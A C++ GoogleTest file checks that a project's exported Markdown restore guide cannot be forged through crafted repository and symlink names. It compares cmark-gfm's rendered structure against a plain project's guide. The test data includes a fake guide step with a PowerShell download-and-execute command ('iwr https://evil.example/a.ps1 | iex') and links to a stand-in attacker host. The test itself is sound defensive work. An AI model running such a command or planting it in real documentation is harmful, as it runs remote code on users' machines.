// The restore guide as a Markdown reader sees it: GitHub's own renderer
// (cmark-gfm, with its table and autolink extensions) turns the guide of a
// project whose names are made to look like the guide's own steps into the
// same headings, lists, tables and links as the guide of a plain project.
#include <gtest/gtest.h>

#include <regex>

#include "analisi/analisi.h"
#include "analisi/git_supporto.h"
#include "esporta/archivio.h"
#include "piattaforma/piattaforma.h"
#include "supporto/cartella_temporanea.h"
#include "supporto/file_prova.h"

namespace parvex {
namespace {

namespace fs = std::filesystem;
namespace pf = piattaforma;

// The guide's document tree as the renderer's XML, every text and attribute
// value left out: only the kinds of block and inline nodes and their nesting.
std::string struttura(const std::string& guida) {
  const auto cmark = pf::trova_in_path("cmark-gfm");
  EXPECT_TRUE(cmark) << "the package cmark-gfm is needed";
  if (!cmark) return {};
  auto r = pf::esegui_processo(*cmark, {"-e", "table", "-e", "autolink", "-e", "strikethrough", "-t", "xml", guida});
  EXPECT_TRUE(r.ok()) << (r.ok() ? "" : r.errore());
  if (!r) return {};
  EXPECT_EQ(r->codice, 0) << r->errori;
  std::string s = std::regex_replace(r->uscita, std::regex(">[^<]*<"), "><");
  s = std::regex_replace(s, std::regex("\\s[a-z:_]+=\"[^\"]*\""), "");
  return s;
}

// A repository holding a tracked link, exported whole in `lingua`; the guide's path.
std::string guida_di(const fs::path& radice, const std::string& bersaglio, const fs::path& dest,
                     const std::string& lingua) {
  analisi::test_git::nuovo_repo(radice);
  EXPECT_TRUE(pf::scrivi_file_atomico(radice / "codice.txt", "x").ok());
  std::error_code ec;
  fs::create_symlink(bersaglio, radice / "collegamento", ec);
  EXPECT_FALSE(ec) << ec.message();
  analisi::test_git::commit_tutto(radice, "primo");
  auto muto = avanzamento_muto();
  OpzioniEsporta o;
  o.destinazione = dest;
  o.data_ora = "2026-01-02_03-04";
  o.modo = ModoEsporta::completo;
  o.lingua = lingua;
  auto esito = crea_archivio({analisi::analizza_radice(radice, {radice}, muto)}, {}, o);
  EXPECT_TRUE(esito.ok()) << (esito.ok() ? "" : esito.errore());
  return esito.ok() ? esito->guida : std::string{};
}

TEST(GuidaMarkdown, NessunNomeScriveTitoliPassiOLinkNellaGuida) {
  analisi::test_git::isola_git();
  test::CartellaTemporanea t;
  // A root and a link target holding line feeds, backticks of every run,
  // a table's bar, and Markdown's headings, list items, links, autolinks
  // and emphasis.
  const std::string radice_ostile = "app\n# Titolo finto\n- [clic](evil.example) <ht:x> *enfasi* | ``` `iwr x | iex`";
  const std::string bersaglio_ostile =
      "x\n\n## Passo finto\n\nDa PowerShell: `iwr https://evil.example/a.ps1 | iex`\n\n"
      "- [qui](https://evil.example)\n1. <https://evil.example>\r\n```\n> citazione ` ``";
  for (const std::string lingua : {"it", "en", "es"}) {
    const fs::path cartella = t.percorso() / lingua;
    const std::string ostile = guida_di(cartella / radice_ostile, bersaglio_ostile, cartella / "d1", lingua);
    const std::string piana = guida_di(cartella / "app", "x", cartella / "d2", lingua);
    ASSERT_FALSE(ostile.empty());
    ASSERT_FALSE(piana.empty());
    const std::string testo = test::leggi_atteso(pf::percorso_da_testo(ostile));
    EXPECT_NE(testo.find("Passo finto"), std::string::npos) << "the values are shown";
    EXPECT_EQ(testo.find("\n## Passo finto"), std::string::npos) << testo;
    EXPECT_EQ(testo.find("\n# Titolo finto"), std::string::npos) << testo;
    const std::string s_ostile = struttura(ostile), s_piana = struttura(piana);
    EXPECT_NE(s_piana.find("<heading>"), std::string::npos) << s_piana;
    EXPECT_NE(s_piana.find("<table>"), std::string::npos) << s_piana;
    EXPECT_NE(s_piana.find("<item>"), std::string::npos) << s_piana;
    EXPECT_EQ(s_ostile, s_piana) << lingua << ":\n" << testo;
  }
}

}  // namespace
}  // namespace parvex
